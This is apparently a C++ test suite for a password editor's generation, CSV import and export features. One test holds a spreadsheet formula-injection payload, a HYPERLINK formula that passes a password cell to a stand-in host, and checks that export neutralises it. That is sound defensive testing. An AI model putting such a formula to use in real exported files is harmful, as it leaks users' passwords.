/*
 * Tests the editor's list commands: Ctrl+G password generation, CSV import from browser and
 * password-manager layouts, export for a browser's import, and the round trip between them.
 * EditorListsTest routes every file dialog through a handler that records each request and answers
 * with chosen_, so a test sets chosen_ before Pick opens the grid's right-click menu and chooses
 * Import… or Export…. Message boxes are collected in boxes_, and most tests end with
 * CloseAndReadBack, comparing the stored accounts through Fields, which leaves the access password
 * out. Reopen gives a fresh empty table within a test, so an exported file can be imported back.
 */
#include <sys/stat.h>

#include <QPushButton>
#include <filesystem>

#include "editor_fixture.h"
#include "kf/csv.h"
#include "kf/file_chooser.h"
#include "kf/password_generator.h"
#include "kf/pasw.h"
#include "temp_dir.h"

namespace kf::test {
namespace {

// Both captions end in the single ellipsis character U+2026, not three dots, and Pick passes them
// as the menu item to choose.
const QString kImport = QString::fromUtf8("Import\u2026");
const QString kExport = QString::fromUtf8("Export\u2026");

// The editor with the file dialog answered by the test.
class EditorListsTest : public EditorFixture {
  protected:
    void SetUp() override {
        EditorFixture::SetUp();
        // Every file dialog the editor opens goes through this handler: it records the request and
        // answers with chosen_, where std::nullopt acts as a cancelled dialog, as the first case
        // of the failure test shows.
        SetFileChooserHandler([this](const FileChooserRequest& request) {
            requests_.push_back(request);
            return chosen_;
        });
    }
    void TearDown() override {
        // Cleared before the fixture tears down, since the handler captures this and must not be
        // called once the test object is gone.
        SetFileChooserHandler(nullptr);
        EditorFixture::TearDown();
    }

    // Picks an item of the grid's right-click menu.
    void Pick(const QString& item) {
        // The answer is set before the right-click because the menu is answered as it opens; the
        // assertion then checks that a menu was shown at all.
        AnswerNextMenu(item);
        RightClickGrid(0);
        ASSERT_TRUE(menuAt_);
    }

    // Starts the program afresh on an empty table.
    void Reopen() {
        // Closing writes the table out, and deleting data.dbf afterwards makes Open start on an
        // empty table; chosen_ and requests_ are kept, so a Pick(kImport) right after reads back
        // the file just exported.
        CloseAndReadBack();
        std::filesystem::remove(program_.file("data.dbf"));
        Open();
        Child<QTimer>(*editor_, "Timer1")->stop();
    }

    // Holds the CSV files the tests write for import and the files export writes; chosen_ paths
    // point into it.
    TempDir files_;
    std::optional<std::string> chosen_;
    // Every request in the order made, so a test can check the dialog kind, the filter and the
    // suggested name, or that no dialog was shown.
    std::vector<FileChooserRequest> requests_;
};

// What an account is apart from the access password.
auto Fields(const Account& a) {
    // std::tie gives a tuple of references, so one EXPECT_EQ compares six fields and prints them
    // all on a mismatch; pw is left out because import moves it to the account first in the index.
    return std::tie(a.username, a.password, a.service, a.date, a.days, a.notes);
}

// True when text holds at least one of the given characters; an empty set gives false.
bool HasClass(const std::string& text, std::string_view characters) {
    return text.find_first_of(characters) != std::string::npos;
}

TEST_F(EditorListsTest, CtrlGPutsANewPasswordIntoTheSelectedAccount) {
    // Account fields in order: username, password, service, date, days, notes, then pw, the access
    // password; Amy's password is empty, Bob's holds old.
    Open({{"amy", "", "github", "", "", "", ""}, {"bob", "old", "yahoo", "", "", "", ""}});
    Grid().SelectRow(0);
    QTest::keyClick(&Grid(), Qt::Key_G, Qt::ControlModifier);
    EXPECT_TRUE(boxes_.empty()) << "an empty password is replaced without asking";
    const std::string amys = EditorFixture::Trim(Table().GetCField("password"));
    // 20 is the length of a generated password, the same limit import enforces on a password (row
    // 5 of kChromiumList), so it fills that limit exactly.
    EXPECT_EQ(amys.size(), 20u);
    // Each of the four character classes must appear at least once; a failure prints the password.
    for (std::string_view c : {kPasswordUpper, kPasswordLower, kPasswordDigits, kPasswordSymbols})
        EXPECT_TRUE(HasClass(amys, c)) << amys;

    // Replacing a password asks first; No, the default, keeps it.
    Grid().SelectRow(1);
    // Each answer is queued before its key press: No leaves Bob's password as it was and Yes
    // replaces it, so two boxes are raised.
    for (MsgResult answer : {MsgResult::No, MsgResult::Yes}) {
        boxes_.AnswerWith(answer);
        QTest::keyClick(&Grid(), Qt::Key_G, Qt::ControlModifier);
    }
    ASSERT_EQ(boxes_.size(), 2u);
    EXPECT_EQ(boxes_[0].text, "Replace the password of bob at yahoo with a new one?");
    EXPECT_EQ(boxes_[0].buttons, MsgButtons::YesNo);
    EXPECT_TRUE(boxes_[0].defaultNo);

    // Written as a typed value is: the row read back from the table holds it.
    form_->SafeGo(static_cast<std::int32_t>(Table().RecNo()));
    const std::string bobs = EditorFixture::Trim(Table().GetCField("password"));
    EXPECT_EQ(bobs.size(), 20u);
    // Differs from Amy's, so each Ctrl+G makes a new password.
    EXPECT_NE(bobs, amys);
    const auto stored = CloseAndReadBack();
    ASSERT_EQ(stored.size(), 2u);
    // Both passwords survive closing and reading the file back.
    EXPECT_EQ(stored[0].account.password, amys);
    EXPECT_EQ(stored[1].account.password, bobs);
}

// Chromium's form, with quotes, commas and line breaks in fields, and a row that does not fit.
const std::string kChromiumList =
    "name,url,username,password,note\n"
    "github.com,https://github.com/login,jane,\"p,w\"\"1\",\"first line\nsecond, line\"\n"
    "login.live.com,https://login.live.com/,\"doe, jane\",pw2,\n"
    "example.co.uk,https://www.example.co.uk/signin,joe,\"caf\xC3\xA9\",shop\n"
    "long.example,https://long.example/,joe,123456789012345678901,\n";

TEST_F(EditorListsTest, ImportAddsTheAccountsOfAChromiumList) {
    WriteFileBytes(files_.file("passwords.csv"), kChromiumList);
    // Zed holds the access password Secret, so the test can see it move to the imported account
    // that comes first in the index.
    Open({{"zed", "pw", "yahoo", "03/01/2024", "30", "", "Secret"}});
    chosen_ = files_.file("passwords.csv");
    Pick(kImport);
    // One Open dialog whose filter includes *.csv, answered by the handler with chosen_.
    ASSERT_EQ(requests_.size(), 1u);
    EXPECT_EQ(requests_[0].choice, FileChoice::Open);
    EXPECT_NE(requests_[0].filter.find("*.csv"), std::string::npos);
    ASSERT_EQ(boxes_.size(), 1u);
    EXPECT_EQ(boxes_[0].text,
              "3 accounts imported, 1 skipped: row 5 password longer than 20 characters.\r\n\r\n"
              "1 imported account has no connection script yet. To log in with one, copy its "
              "user name (Ctrl+B) and password (Ctrl+C) from the main window into the site's "
              "login page, or make a script for its service (see Help).");
    EXPECT_EQ(boxes_[0].icon, MsgIcon::Information);
    // Zed plus the three imported rows.
    EXPECT_EQ(Grid().RowCount(), 4);

    // The same list again adds nothing.
    Pick(kImport);
    // chosen_ still names the same file: rows 2 to 4 now match accounts in the table, row 5 is
    // again too long, and with nothing imported the connection-script paragraph is left out.
    ASSERT_EQ(boxes_.size(), 2u);
    EXPECT_EQ(boxes_[1].text,
              "0 accounts imported, 4 skipped: row 2 already in the list, row 3 already in the "
              "list, row 4 already in the list, row 5 password longer than 20 characters.");
    EXPECT_EQ(Grid().RowCount(), 4);

    const auto stored = CloseAndReadBack();
    const std::vector<Account> expected = {
        {"zed", "pw", "yahoo", "03/01/2024", "30", "", ""},
        {"jane", "p,w\"1", "github", "", "", "first line\nsecond, line", "Secret"},
        {"doe, jane", "pw2", "hotmail", "", "60", "", ""},
        {"joe", "caf\xE9", "www.example.co.uk", "", "", "shop", ""},
    };
    ASSERT_EQ(stored.size(), expected.size());
    for (std::size_t i = 0; i < expected.size(); ++i)
        EXPECT_EQ(Fields(stored[i].account), Fields(expected[i])) << i;
    // The imported github account comes first in the index now: it holds the access password.
    EXPECT_EQ(stored[1].account.pw, "Secret");
}

TEST_F(EditorListsTest, WhatCannotBeImportedIsSaidAndChangesNothing) {
    WriteFileBytes(files_.file("notes.txt"), "just some notes\n");
    WriteFileBytes(files_.file("broken.csv"), "url,username,password\n\"https://a.example/,x,y\n");
    Open({{"zed", "pw", "yahoo", "", "", "", ""}});
    struct Case {
        std::optional<std::string> file;
        std::string message;  // empty: no message
    };
    // Cancelling the dialog raises nothing; a missing file, a header without the needed columns,
    // and a quote opened in row 2 that never closes each raise one Error box.
    const Case cases[] = {
        {std::nullopt, ""},
        {files_.file("missing.csv"), "Cannot open file " + files_.file("missing.csv")},
        {files_.file("notes.txt"),
         "The file is not a password list: its first row must name the columns username and "
         "password, and url or name."},
        {files_.file("broken.csv"),
         "The file is not a valid CSV file: in row 2 a quote is out of place or a quoted field "
         "does not end."},
    };
    for (const Case& c : cases) {
        // Cleared for each case so the checks see only the box this Pick raised.
        boxes_.clear();
        chosen_ = c.file;
        Pick(kImport);
        if (c.message.empty()) {
            EXPECT_TRUE(boxes_.empty());
        } else {
            ASSERT_EQ(boxes_.size(), 1u);
            EXPECT_EQ(boxes_[0].text, c.message);
            EXPECT_EQ(boxes_[0].icon, MsgIcon::Error);
        }
    }
    // No case added or removed an account.
    EXPECT_EQ(CloseAndReadBack().size(), 1u);
}

TEST_F(EditorListsTest, ExportThenImportIntoAnEmptyTableGivesTheSameAccounts) {
    // The values exercise the round trip: bytes above 127 in Ann's password, a quote and a comma
    // in her note, a CRLF inside Bob's note, hotmail's 60 days, and two services without a script.
    const std::vector<Account> accounts = {
        {"ann", "caf\xE9 \x80", "demo", "", "", "quotes \" and, commas", "Secret"},
        {"bob", "p,w\"2", "github", "", "", "two\r\nlines", ""},
        {"cy", "pw3", "hotmail", "", "60", "", ""},
        {"dee", "pw4", "www.example.co.uk", "", "", "", ""},
        // First in the index, it holds the access password.
        {"eve", "pw5", "My Bank", "", "", "", "Secret"},
    };
    Open(accounts);
    chosen_ = files_.file("accounts.csv");

    // The access password comes first; Cancel exports nothing.
    AnswerNextDialog<TPasswordDlg>([](TPasswordDlg& dialog) { dialog.CancelBtn->click(); });
    Pick(kExport);
    // The password dialog comes before the file dialog, so Cancel leaves no request and no file.
    EXPECT_TRUE(requests_.empty());
    EXPECT_FALSE(std::filesystem::exists(*chosen_));

    // With the umask at 0 the process filters no mode bits, so the file's mode is exactly what
    // export asks for; the old mask is put back right after.
    const mode_t mask = ::umask(0);
    // The right access password lets export go on to the Save dialog.
    AnswerNextDialog<TPasswordDlg>([](TPasswordDlg& dialog) {
        dialog.Password->setText("Secret");
        dialog.OKBtn->click();
    });
    Pick(kExport);
    ::umask(mask);
    ASSERT_EQ(requests_.size(), 1u);
    EXPECT_EQ(requests_[0].choice, FileChoice::Save);
    EXPECT_EQ(requests_[0].suggested, "accounts.csv");
    struct stat st {};
    ASSERT_EQ(::stat(chosen_->c_str(), &st), 0);
    // Masking with 07777 drops the file-type bits; the permission bits must be owner read and
    // write only.
    EXPECT_EQ(st.st_mode & 07777, 0600);
    const std::string list = ReadFileBytes(*chosen_);
    // The header is 31 characters plus CRLF, hence 33.
    EXPECT_EQ(list.substr(0, 33), "name,url,username,password,note\r\n");
    EXPECT_EQ(list.find("Secret"), std::string::npos) << "the access password stays";
    ASSERT_EQ(boxes_.size(), 1u);
    // Eve's My Bank has no script and so no url; it is the one row a browser would refuse.
    EXPECT_EQ(boxes_[0].text,
              "5 accounts exported. The file is meant for a browser's import. It holds the "
              "passwords as plain text: keep it to yourself and delete it once it is imported."
              "\r\n\r\nA browser will refuse 1 row, which has no web address or no password.");
    for (const char* row : {"\"www.example.co.uk\",\"https://www.example.co.uk/\",\"dee\"",
                            "\"My Bank\",\"\",\"eve\""})
        EXPECT_NE(list.find(row), std::string::npos) << list;

    // Reopen keeps chosen_, so the import below reads the file just exported.
    Reopen();
    Pick(kImport);
    // Dee and Eve still match no script; My Bank comes back as a service though its url is empty,
    // so the name column gives the service then.
    EXPECT_EQ(boxes_.back().text,
              "5 accounts imported.\r\n\r\n2 imported accounts have no connection script yet. To "
              "log in with one, copy its user name (Ctrl+B) and password (Ctrl+C) from the main "
              "window into the site's login page, or make a script for its service (see Help).");
    const auto back = CloseAndReadBack();
    ASSERT_EQ(back.size(), accounts.size());
    // Every field, the high bytes and the CRLF inside a note included, comes back unchanged.
    for (std::size_t i = 0; i < accounts.size(); ++i)
        EXPECT_EQ(Fields(back[i].account), Fields(accounts[i])) << i;
}

// The layouts of two password managers, each with notes and an entry without a url.
TEST_F(EditorListsTest, ImportsKeePassXcAndBitwardenListsWithTheirNotes) {
    struct Case {
        const char* file;
        std::string list;
        std::string unread;  // the summary's paragraph on the columns not read
    };
    // Both GitHub entries have a url, so their service becomes github and the title or name goes
    // unused; My Bank has none and keeps its title as the service. Bitwarden's third entry, of
    // type note, is not among the two imported, and its type column is read, since it is missing
    // from the unread list.
    const Case cases[] = {
        {"keepassxc.csv",
         "\"Group\",\"Title\",\"Username\",\"Password\",\"URL\",\"Notes\",\"TOTP\",\"Icon\","
         "\"Last Modified\",\"Created\"\n"
         "\"Root\",\"GitHub\",\"jane\",\"pw1\",\"https://github.com/login\",\"work\nteam\",\"\","
         "\"0\",\"2024-01-02T10:00:00Z\",\"2024-01-01T10:00:00Z\"\n"
         "\"Root\",\"My Bank\",\"jdoe\",\"pw2\",\"\",\"PIN elsewhere\",\"\",\"0\",\"\",\"\"\n",
         "Columns not read: Group, TOTP, Icon, Last Modified, Created."},
        {"bitwarden.csv",
         "folder,favorite,type,name,notes,fields,reprompt,login_uri,login_username,"
         "login_password,login_totp\n"
         ",1,login,GitHub,\"work\nteam\",,0,https://github.com/login,jane,pw1,\n"
         ",,login,My Bank,PIN elsewhere,,0,,jdoe,pw2,\n"
         ",,note,Wifi,the key is on the box,,0,,,,\n",
         "Columns not read: folder, favorite, fields, reprompt, login_totp."},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.file);
        WriteFileBytes(files_.file(c.file), c.list);
        // Each case starts on a fresh table: the previous case's data.dbf is removed at the end of
        // the loop.
        Open();
        Child<QTimer>(*editor_, "Timer1")->stop();
        boxes_.clear();
        chosen_ = files_.file(c.file);
        Pick(kImport);
        ASSERT_EQ(boxes_.size(), 1u);
        EXPECT_NE(boxes_[0].text.find("2 accounts imported"), std::string::npos);
        // The unread-columns paragraph must sit between two blank lines, as a paragraph of its own
        // inside the summary.
        EXPECT_NE(boxes_[0].text.find("\r\n\r\n" + c.unread + "\r\n\r\n"), std::string::npos)
            << boxes_[0].text;
        // My Bank has no url and so no script.
        EXPECT_NE(boxes_[0].text.find("1 imported account has no connection script yet"),
                  std::string::npos);
        const auto stored = CloseAndReadBack();
        const std::vector<Account> expected = {
            {"jane", "pw1", "github", "", "", "work\nteam", ""},
            {"jdoe", "pw2", "My Bank", "", "", "PIN elsewhere", ""},
        };
        ASSERT_EQ(stored.size(), expected.size());
        for (std::size_t i = 0; i < expected.size(); ++i)
            EXPECT_EQ(Fields(stored[i].account), Fields(expected[i])) << i;
        std::filesystem::remove(program_.file("data.dbf"));
    }
}

// A host is never cut to fit, nor joined to a script that posts to another site, so that a
// password never reaches a site it does not belong to, at Connect or after an export.
TEST_F(EditorListsTest, AHostThatIsNoScriptsSiteIsKeptWholeOrSkipped) {
    WriteFileBytes(files_.file("passwords.csv"),
                   "name,url,username,password,note\n"
                   "bank,https://signin.mybankonline-example.com/login,jdoe,pw1,\n"
                   "nas,http://github/,admin,pw2,\n"
                   "github,https://www.github.com:8443/x,jane,pw3,\n"
                   "shop,https://shop.example.com/signin,sam,pw4,\n");
    Open();
    Child<QTimer>(*editor_, "Timer1")->stop();
    chosen_ = files_.file("passwords.csv");
    Pick(kImport);
    ASSERT_EQ(boxes_.size(), 1u);
    // Only the first paragraph is compared; each skipped row gives its reason after its row
    // number.
    EXPECT_EQ(boxes_[0].text.substr(0, boxes_[0].text.find("\r\n")),
              "1 account imported, 3 skipped: row 2 host signin.mybankonline-example.com longer "
              "than 30 characters, row 3 url http://github is not https, and no script posts to "
              "it, row 4 url https://www.github.com:8443 is not on https's own port, and no script "
              "posts to it.");

    chosen_ = files_.file("accounts.csv");
    // With no access password set, export goes straight to the Save dialog.
    Pick(kExport);
    const std::vector<CsvRecord> rows = ReadCsv(ReadFileBytes(*chosen_));
    // The exported url is rebuilt from the host alone, so /signin is dropped, and the service
    // fills the name column.
    EXPECT_EQ(rows, (std::vector<CsvRecord>{
                        {"name", "url", "username", "password", "note"},
                        {"shop.example.com", "https://shop.example.com/", "sam", "pw4", ""}}));
    const auto stored = CloseAndReadBack();
    ASSERT_EQ(stored.size(), 1u);
    EXPECT_EQ(stored[0].account.service, "shop.example.com");
}

// A note a spreadsheet would run as a formula is marked in the file; the password, whatever it
// begins with, comes back exactly.
TEST_F(EditorListsTest, AFormulaNoteIsMarkedAndThePasswordSurvivesTheRoundTrip) {
    const std::string formula = "=HYPERLINK(\"http://x/?p=\"&D3,\"Click\")";
    // The user name and passwords begin with @, = and +, and the notes with = and -.
    Open({{"jane", "=1+2", "github", "", "", formula, ""},
          {"@joe", "+pw", "yahoo", "", "", "-plain", ""}});
    chosen_ = files_.file("accounts.csv");
    Pick(kExport);
    ASSERT_EQ(boxes_.size(), 1u);
    EXPECT_NE(boxes_[0].text.find("The file is meant for a browser's import."), std::string::npos);
    // The two marked fields are the notes; the user name and passwords are written as they are.
    EXPECT_NE(boxes_[0].text.find("\r\n\r\n2 names or notes begin with ' in the file, so that a "
                                  "spreadsheet does not take them for a formula."),
              std::string::npos)
        << boxes_[0].text;
    const std::vector<CsvRecord> rows = ReadCsv(ReadFileBytes(*chosen_));
    ASSERT_EQ(rows.size(), 3u);
    // Scripted services export their script's own url, not one built from the service name.
    EXPECT_EQ(rows[1],
              (CsvRecord{"github", "https://github.com/session", "jane", "=1+2", "'" + formula}));
    EXPECT_EQ(rows[2], (CsvRecord{"yahoo", "https://login.yahoo.com/", "@joe", "+pw", "'-plain"}));

    Reopen();
    Pick(kImport);
    // Both services have a script, so no connection-script paragraph follows.
    EXPECT_EQ(boxes_.back().text, "2 accounts imported.");
    const auto back = CloseAndReadBack();
    ASSERT_EQ(back.size(), 2u);
    // Import does not remove the mark, so the notes come back with their leading '; the passwords
    // come back exactly.
    EXPECT_EQ(Fields(back[0].account),
              Fields(Account{"jane", "=1+2", "github", "", "", "'" + formula, ""}));
    EXPECT_EQ(Fields(back[1].account),
              Fields(Account{"@joe", "+pw", "yahoo", "", "", "'-plain", ""}));
}

}  // namespace
}  // namespace kf::test
